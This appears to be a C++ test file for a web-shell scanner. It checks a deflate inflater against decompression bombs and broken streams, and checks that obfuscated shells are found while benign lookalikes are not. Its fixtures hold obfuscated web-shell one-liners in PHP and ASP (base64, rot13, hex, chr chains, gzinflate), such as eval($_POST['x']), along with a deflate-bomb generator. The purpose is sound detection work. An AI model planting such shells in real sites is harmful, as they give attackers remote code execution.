// The decoded view: each decoder, the inflater on each block kind and on hostile streams, and
// whole files in which a shell hides behind decoding, each beside an ordinary file that decodes
// a literal too (a picture, a setting) or decodes a variable, which must not be flagged.
#include <gtest/gtest.h>

#include <cstdio>
#include <iterator>
#include <string>
#include <vector>

#include "webguard/decoded_view.h"
#include "webguard/inflate.h"
#include "webguard/signature_set.h"
#include "shipped_signatures.h"

namespace {

std::string Bytes(const char* data, size_t size) { return std::string(data, size); }

// Raw deflate of "eval($_POST['x']);" in a stored and in a fixed-code block.
const std::string kStored =
    Bytes("\x01\x12\x00\xed\xff\x65\x76\x61\x6c\x28\x24\x5f\x50\x4f\x53\x54\x5b\x27\x78\x27\x5d\x29\x3b", 23);
const std::string kFixed =
    Bytes("\x4b\x2d\x4b\xcc\xd1\x50\x89\x0f\xf0\x0f\x0e\x89\x56\xaf\x50\x8f\xd5\xb4\x06\x00", 20);
// DynamicText() in a block with its own code lengths.
const std::string kDynamic = Bytes(
    "\xa5\xd2\xbb\x0a\xc2\x40\x14\x84\xe1\xde\xa7\x98\x42\x50\x41\xd1\xdc\x15\x6f\x85\x44\x2c\x14\x21\x0a\xd6\xd1\x1c"
    "\x92\x40\xdc\x8d\xbb\xab\xd1\xb7\x57\x84\xd5\x07\x38\xf5\x30\x5f\xf5\xcf\x96\x75\x51\xb7\x86\x43\xa4\xa8\xa4\xc8"
    "\x49\xc1\xd0\xd3\x40\x4b\x98\x82\x70\x91\xd7\x5a\x91\xd6\x52\xa1\x51\xa5\x21\x8d\xd2\x68\xc8\x46\x7c\x96\x8c\x50"
    "\x91\xc8\x4d\xa1\x5b\x6d\x25\x9b\x11\xe6\x68\x67\xe7\xc1\xe2\x76\x27\xf5\xea\x76\x0e\xf1\x36\x5e\x1d\x21\xd2\x2b"
    "\xf5\xf1\x48\xab\x3b\x61\x9d\xec\x77\xd0\x64\x4c\x29\x72\x8d\xd3\x26\x4e\x62\x94\xd9\xe7\x37\xea\xf4\xa6\x5f\xc4"
    "\x61\x20\x91\x45\x5c\x06\xe2\xf8\x56\xf1\x18\x8a\xeb\x58\xc5\xe7\x28\x63\xab\x04\x0c\xc5\x0b\xac\x12\x32\x14\xdf"
    "\xb5\x4a\xc4\x51\x26\x56\x19\x33\x94\x20\xb4\xca\x84\xa1\x84\xde\x2f\x3a\x4e\xba\xd1\xbf\x5d\x56\xbc\xdf\x7a\xdf",
    196);

std::string DynamicText() {
  std::string text = "<?php\n// a longer text so the compressor writes its own code lengths\n";
  char line[128];
  for (int i = 0; i < 12; ++i) {
    std::snprintf(line, sizeof line, "$row%d = $db->query('SELECT name, value FROM settings WHERE id = %d');\n", i,
                  i * 7);
    text += line;
  }
  return text;
}

// Bits least significant first; Huffman codes most significant first (RFC 1951, 3.1.1).
class CBitWriter {
 public:
  void Bits(uint32_t value, int count) {
    for (int i = 0; i < count; ++i) Bit((value >> i) & 1);
  }
  void Code(uint32_t code, int length) {
    for (int i = length - 1; i >= 0; --i) Bit((code >> i) & 1);
  }
  std::string Done() {
    if (m_count) m_bytes.push_back(static_cast<char>(m_byte));
    return m_bytes;
  }

 private:
  void Bit(uint32_t bit) {
    m_byte |= bit << m_count;
    if (++m_count == 8) {
      m_bytes.push_back(static_cast<char>(m_byte));
      m_byte = 0;
      m_count = 0;
    }
  }
  std::string m_bytes;
  uint32_t m_byte = 0;
  int m_count = 0;
};

// One fixed block: "a", then copies of 258 bytes at distance 1, then its end.
std::string Bomb(int copies) {
  CBitWriter w;
  w.Bits(1, 1);
  w.Bits(1, 2);
  w.Code(0x30 + 'a', 8);
  for (int i = 0; i < copies; ++i) {
    w.Code(0xC0 + (285 - 280), 8);  // length 258
    w.Code(0, 5);                   // distance 1
  }
  w.Code(0, 7);
  return w.Done();
}

TEST(DecodedView, TheInflaterReadsEachBlockKind) {
  for (const std::string* stream : {&kStored, &kFixed}) {
    std::string out;
    EXPECT_EQ(InflateRaw(stream->data(), stream->size(), 1000, &out), InflateResult::kOk);
    EXPECT_EQ(out, "eval($_POST['x']);");
  }
  std::string out;
  EXPECT_EQ(InflateRaw(kDynamic.data(), kDynamic.size(), 1 << 20, &out), InflateResult::kOk);
  EXPECT_EQ(out, DynamicText());
  // A copy that overlaps what it writes.
  out.clear();
  const std::string small = Bomb(2);
  EXPECT_EQ(InflateRaw(small.data(), small.size(), 1000, &out), InflateResult::kOk);
  EXPECT_EQ(out, std::string(517, 'a'));
}

TEST(DecodedView, TheInflaterRefusesBombsAndBrokenStreams) {
  // 2.6 MB from 5 KB: refused at the bound, having written no more than it.
  const std::string bomb = Bomb(10000);
  std::string out;
  EXPECT_EQ(InflateRaw(bomb.data(), bomb.size(), 100000, &out), InflateResult::kTooLarge);
  EXPECT_LE(out.size(), 100000u);
  for (size_t cut : {size_t{1}, size_t{20}, kDynamic.size() / 2}) {
    out.clear();
    EXPECT_EQ(InflateRaw(kDynamic.data(), kDynamic.size() - cut, 1 << 20, &out), InflateResult::kBad) << cut;
  }
  // A stored block whose length does not match its complement; a distance before the start.
  std::string broken = kStored;
  broken[3] = 0;
  EXPECT_EQ(InflateRaw(broken.data(), broken.size(), 1000, &out), InflateResult::kBad);
  CBitWriter w;
  w.Bits(1, 1);
  w.Bits(1, 2);
  w.Code(0xC0 + 5, 8);
  w.Code(0, 5);
  const std::string before = w.Done();
  EXPECT_EQ(InflateRaw(before.data(), before.size(), 1000, &out), InflateResult::kBad);
  // The wrappers' checksums: one flipped bit of the Adler-32 and of the CRC-32 refuses them.
  std::string zlib, gzip;
  ASSERT_TRUE(DecodeBase64("eNpzSC1LzNFQiQ/wDw6JVs9Wj9W0BgA8bgWv", &zlib));
  ASSERT_TRUE(DecodeBase64("H4sIAAAAAAACA3NILUvM0VCJD/APDolWT1eP1bQGANn5XzUTAAAA", &gzip));
  out.clear();
  EXPECT_EQ(InflateZlib(zlib.data(), zlib.size(), 1000, &out), InflateResult::kOk);
  out.clear();
  EXPECT_EQ(InflateGzip(gzip.data(), gzip.size(), 1000, &out), InflateResult::kOk);
  zlib.back() ^= 1;
  gzip[gzip.size() - 6] ^= 1;
  EXPECT_EQ(InflateZlib(zlib.data(), zlib.size(), 1000, &out), InflateResult::kBad);
  EXPECT_EQ(InflateGzip(gzip.data(), gzip.size(), 1000, &out), InflateResult::kBad);
}

TEST(DecodedView, EachLayerKindDecodes) {
  struct {
    const char* text;
    const char* holds;
  } const kCases[] = {
      {"$a = base64_decode('ZXZhbCgkX1BPU1RbJ3gnXSk7');", "$a = eval($_POST['x']);"},
      {"str_rot13('riny($_CBFG[\\'e\\']);')", "eval($_POST['r']);"},
      {"hex2bin(\"6576616c28245f504f53545b2762275d293b\")", "eval($_POST['b']);"},
      {"pack('H*', '6576616c2824')", "eval($"},
      {"$f = \"\\x61\\163\\163\\145\\x72t\";", "$f = \"assert\";"},
      {"var s = '\\u0065\\u{76}al';", "eval"},
      {"$f = chr(97).chr(115) . chr(0x73).'ert';", "$f = assert;"},
      {"Execute(StrReverse(\")\"\"c\"\"(tseuqer(lave\"))", "Execute(eval(request(\"c\"))"},
      {"Execute(Chr(101)&Chr(&H76)&ChrW(97)&\"l\")", "Execute(eval"},
      {"strrev(urldecode('%29x%28lave+'))", " eval(x)"},
      {"gzuncompress(base64_decode('eNpzSC1LzNFQiQ/wDw6JVs9Wj9W0BgA8bgWv'))", "@eval($_POST['k']);"},
      {"gzdecode(base64_decode(\"H4sIAAAAAAACA3NILUvM0VCJD/APDolWT1eP1bQGANn5XzUTAAAA\"))", "@eval($_POST['g']);"},
      {"eval(gzinflate(base64_decode('s7EvyChQcEgtS8zRUIkP8A8OiVavUI/VtFawtwMA')));",
       "eval(<?php @eval($_POST['x']); ?>);"},
      {"Convert.FromBase64String (\"ZXZhbCgp\")", "eval()"},
      {"String.fromCharCode(101, 118, 97, 108)", "eval"},
  };
  for (const auto& c : kCases) {
    EXPECT_NE(DecodedView(c.text).find(c.holds), std::string::npos) << c.text << " -> " << DecodedView(c.text);
  }
  // A layer within a layer: base64 of "eval(str_rot13('riny($_CBFG[1]);'));".
  EXPECT_NE(DecodedView("base64_decode('ZXZhbChzdHJfcm90MTMoJ3JpbnkoJF9DQkZHWzFdKTsnKSk7')").find("eval($_POST[1]);"),
            std::string::npos);
}

TEST(DecodedView, OrdinaryTextHasNoViewAndTheViewIsBounded) {
  for (const char* text : {"<?php $x = base64_decode($data); echo chr(13).chr(10); $s = \"a\\nb\\\\x41\";",
                           "<?php $img = base64_decode('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGP4"
                           "//8/AAX+Av6nNYGEAAAAAElFTkSuQmCC');",
                           "preg_replace('/(a)(b)/', '\\1\\2', $s);"}) {
    EXPECT_EQ(DecodedView(text), "") << text;
  }
  // Far more text than the bound: a wide chr chain, and a bomb behind gzinflate.
  std::string chain = "$a = chr(65)";
  for (int i = 0; i < 400000; ++i) chain += ".chr(65)";
  EXPECT_LE(DecodedView(chain).size(), kMaxDecodedBytes);
  std::string bombed = "eval(gzinflate(hex2bin('";
  for (unsigned char c : Bomb(10000)) {
    static const char kHex[] = "0123456789abcdef";
    bombed += kHex[c >> 4];
    bombed += kHex[c & 15];
  }
  bombed += "')));";
  EXPECT_LE(DecodedView(bombed).size(), kMaxDecodedBytes);
}

struct CTwin {
  const char* technique;
  std::string shell;     // found, through its decoded view only
  std::string ordinary;  // not
};

const CTwin kTwins[] = {
    {"gzinflate of base64",
     "<?php $p = gzinflate(base64_decode('s7EvyChQcEgtS8zRUIkP8A8OiVavUI/VtFawtwMA')); file_put_contents('x', $p);",
     "<?php $page = "
     "gzinflate(base64_decode('s7EvyChQSE3OyFdQ90jNycnXUSjPL8pJUbdWUElOS1ewVUgsKkqs1FBPSU0qTVdXsLVTSEvMKU7VtFawtwMA'))"
     ";"},
    {"escapes",
     "<?php $c = \"\\x45\\x76\\x41\\x6C\\x28\\x24\\x5F\\x50\\x4F\\x53\\x54\\x5B\\x27\\x68\\x27\\x5D\\x29\\x3B\"; $c;",
     "<?php $sep = \"\\x2c\\x20\"; echo implode($sep, $_POST['tags']);"},
    {"chr chain",
     "<?php $c = chr(0x65).chr(0x76).chr(0x61).chr(0x6c).chr(0x28).chr(0x24).chr(0x5f).chr(0x50).chr(0x4f).chr(0x53)"
     ".chr(0x54).chr(0x5b).chr(0x27).chr(0x63).chr(0x27).chr(0x5d).chr(0x29).chr(0x3b); $c;",
     "<?php $line = chr(13).chr(10); echo $_POST['name'] . $line;"},
    {"ASP Chr chain",
     "<% s = Chr(69)&Chr(120)&Chr(69)&Chr(99)&Chr(85)&Chr(116)&Chr(69)&Chr(40)&Chr(114)&Chr(69)&Chr(113)&Chr(85)"
     "&Chr(101)&Chr(83)&Chr(116)&Chr(40)&Chr(34)&Chr(99)&Chr(34)&Chr(41)&Chr(41) %>",
     "<% Response.Write(Chr(60) & \"br\" & Chr(62) & Request(\"name\")) %>"},
    {"rot13", "<?php $s = str_rot13('riny($_CBFG[\"x\"]);'); $s;",
     "<?php $s = str_rot13('Uryyb, jbeyq'); echo htmlspecialchars($s);"},
    {"base64 beside a picture", "<?php $x = base64_decode('ICBFdkFsKCRfUE9TVFsneCddKTs='); $x;",
     "<?php header('Content-Type: image/png'); echo "
     "base64_decode('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGP4"
     "//8/AAX+Av6nNYGEAAAAAElFTkSuQmCC'); $n = base64_decode($_POST['n']);"},
};

TEST(DecodedView, ShellsBehindDecodingAreFoundAndTheirTwinsAreNot) {
  for (const CTwin& twin : kTwins) {
    CSignatureScan plain = ShippedSet().NewScan();
    plain.Feed(twin.shell.data(), twin.shell.size());
    EXPECT_FALSE(plain.Finish()) << twin.technique << ": found without decoding";
    EXPECT_TRUE(ShippedSet().Matches(twin.shell)) << twin.technique << ": " << DecodedView(twin.shell);
    EXPECT_FALSE(ShippedSet().Matches(twin.ordinary)) << twin.technique << ": " << DecodedView(twin.ordinary);
  }
}

}  // namespace
